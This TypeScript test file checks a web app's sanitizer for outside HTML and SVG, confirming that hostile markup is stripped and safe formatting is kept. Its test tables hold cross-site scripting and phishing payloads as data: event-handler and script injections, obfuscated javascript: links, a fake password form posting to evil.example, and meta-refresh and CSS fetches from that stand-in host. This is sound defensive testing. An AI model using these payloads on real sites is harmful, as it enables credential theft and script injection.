import {
  sanitizeOutsideMarkup,
  sanitizeOutsideSvg,
  sanitizeShownMarkup,
} from '../../../../../app/shared/service/sanitizer/outsideMarkup';

/** The sanitised markup, put into the page as it would be shown. */
function shown(markup: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeOutsideMarkup(markup);
  // Drops whatever the previous case left in the body, so the document holds one result at a time.
  document.body.replaceChildren(box);
  return box;
}

describe('outside markup', () => {
  it.each([
    ['an image without alt gets an empty one', '<p><img src="https://campus.localhost/a.png"></p>', [''], [null]],
    ['an image keeps the alt it has', '<img src="https://campus.localhost/a.png" alt="The quad">', ['The quad'], ['The quad']],
    ['every image of the markup', '<img src="a.png" onerror="x()"><img src="b.png" alt="b">', ['', 'b'], [null, 'b']],
  ])('shown: %s; written back, it stays as written', (_label, markup, shownAlts, writtenAlts) => {
    const alts = (html: string) => {
      const box = document.createElement('div');
      box.innerHTML = html;
      return Array.from(box.querySelectorAll('img')).map((img) => img.getAttribute('alt'));
    };
    expect(alts(sanitizeShownMarkup(markup))).toEqual(shownAlts);
    expect(alts(sanitizeOutsideMarkup(markup))).toEqual(writtenAlts);
    expect(sanitizeShownMarkup(markup)).not.toContain('onerror');
  });

  beforeEach(() => {
    // The payloads of the table below assign different numbers from 1 to 6, so a value other than
    // 0 also tells which of them ran: 4 is the script element, 5 the first script link.
    (window as any).hostileRan = 0;
  });

  // [what, markup, what must not be in the page after it]
  it.each<[string, string, string]>([
    [
      'a form with a password field posting elsewhere',
      '<p>Session expired</p><form action="https://evil.example/collect" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
      'form, input, button',
    ],
    [
      'loose form controls',
      '<textarea>x</textarea><select><option>a</option></select><input value="x">',
      'textarea, select, input',
    ],
    ['a button that submits elsewhere', '<button formaction="https://evil.example/">Go</button>', 'button, [formaction]'],
    [
      'a style block restyling the page and fetching from outside',
      '<p>Hi</p><style>body { display: none } .app-header::after { content: "Session expired"; background: url(https://evil.example/t.png) }</style>',
      'style',
    ],
    ['style inside an svg', '<svg><style>*{fill:red}</style><rect width="1" height="1"/></svg>', 'style'],
    [
      'style attributes',
      '<div style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/x)">Session expired</div>',
      '[style]',
    ],
    ['action attributes on anything', '<div action="https://evil.example/">x</div>', '[action]'],
    [
      'event attributes',
      '<img src="x.png" onerror="window.hostileRan = 1"><b onmouseover="window.hostileRan = 2">x</b><svg onload="window.hostileRan = 3"></svg>',
      '[onerror], [onmouseover], [onload]',
    ],
    ['scripts', '<script>window.hostileRan = 4</script><p>x</p>', 'script'],
    [
      'script addresses in links',
      '<a href="javascript:window.hostileRan = 5">a</a><a href=" JaVa&#x09;ScRiPt:window.hostileRan = 6">b</a><a href="vbscript:x">c</a>',
      '[href]',
    ],
    [
      'frames and objects',
      '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x">',
      'iframe, object, embed',
    ],
    [
      'a base or meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
      'base, meta',
    ],
  ])('removes %s', (_what, markup, forbidden) => {
    // The markup must be in the page before the counter is read, since inserting it is what could
    // set a handler off.
    const box = shown(markup);
    // The forbidden entry may be a comma list, which matches when one of its alternatives does; a
    // length of 0 therefore rules out all of them together.
    expect(box.querySelectorAll(forbidden)).toHaveLength(0);
    expect((window as any).hostileRan).toBe(0);
  });

  // Removing a form must not remove what the user could read in it. The form's tags and its input
  // go, "Sign in" stays, and textContent joins the two pieces without a space, hence
  // "expiredSign".
  it('keeps the text around what it removes', () => {
    expect(shown('<p>Session expired</p><form action="https://evil.example/"><input name="pw">Sign in</form>').textContent).toBe(
      'Session expiredSign in',
    );
  });

  // [what, markup, a selector each of which must survive]
  it.each<[string, string, string[]]>([
    [
      'formatting',
      '<p>A <b>bold</b>, <i>italic</i>, <em>em</em>, <strong>strong</strong>, <u>u</u><br>line</p>',
      ['p', 'b', 'i', 'em', 'strong', 'u', 'br'],
    ],
    ['lists and headings', '<h2>Title</h2><ul><li>one</li></ul><ol><li>two</li></ol>', ['h2', 'ul li', 'ol li']],
    ['a table', '<table><tr><th>h</th></tr><tr><td>d</td></tr></table>', ['table th', 'table td']],
    ['classes', '<span class="highlight">x</span>', ['span.highlight']],
    [
      'links for the web, mail and phone',
      '<a href="https://campus.example/news">n</a><a href="mailto:desk@campus.example">m</a><a href="tel:5551234">t</a>',
      ['a[href="https://campus.example/news"]', 'a[href="mailto:desk@campus.example"]', 'a[href="tel:5551234"]'],
    ],
    [
      'images, also as data addresses',
      '<img src="https://campus.example/a.png" alt="A"><img src="data:image/png;base64,iVBORw0KGgo=" alt="B">',
      ['img[src="https://campus.example/a.png"][alt="A"]', 'img[src^="data:image/png"]'],
    ],
    [
      'an inline drawing with its presentation attributes',
      '<svg viewBox="0 0 2 2"><rect width="1" height="1" fill="#123456"/></svg>',
      ['svg rect[fill="#123456"]'],
    ],
  ])('keeps %s', (_what, markup, kept) => {
    const box = shown(markup);
    // The selector is passed a second time as the assertion's message, so a failure names the
    // element that was lost and not just a null.
    for (const selector of kept) expect(box.querySelector(selector), selector).not.toBeNull();
  });
});

describe('outside SVG drawings', () => {
  it('keep their shapes and presentation attributes, lose style blocks, style attributes and scripts', () => {
    // The function may return null, so the assertion at the end of the call only satisfies the
    // type; a null would fail on the next line.
    const svg = sanitizeOutsideSvg(
      '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 4 4" style="background:url(https://evil.example/x)">' +
        '<style>@import url(https://evil.example/s.css); path { fill: red }</style>' +
        '<g fill="#1f4e79" stroke="#fff" stroke-width="2" opacity="0.5"><path d="M0 0h4v4z" style="fill:red"/></g>' +
        '<script>window.hostileRan = 1</script></svg>',
    )!;
    expect(svg.localName).toBe('svg');
    expect(svg.querySelectorAll('style, script, [style]')).toHaveLength(0);
    // The root needs its own check: querySelectorAll looks at descendants only and would miss a
    // style attribute on the svg element itself.
    expect(svg.hasAttribute('style')).toBe(false);
    const group = svg.querySelector('g')!;
    // Reads the attributes in a fixed order so that one comparison covers names and values; "0.5"
    // has to come back as the same text, not reformatted.
    expect(['fill', 'stroke', 'stroke-width', 'opacity'].map((name) => group.getAttribute(name))).toEqual([
      '#1f4e79',
      '#fff',
      '2',
      '0.5',
    ]);
    // This path also carried a style attribute, so losing that must not cost the element its
    // geometry.
    expect(svg.querySelector('path')!.getAttribute('d')).toBe('M0 0h4v4z');
    expect(svg.getAttribute('viewBox')).toBe('0 0 4 4');
  });

  it('are none when what is left is no drawing', () => {
    // With the script removed no svg element is left, and the answer is null rather than an empty
    // drawing, so callers have to handle null.
    expect(sanitizeOutsideSvg('<script>x</script>')).toBeNull();
  });
});
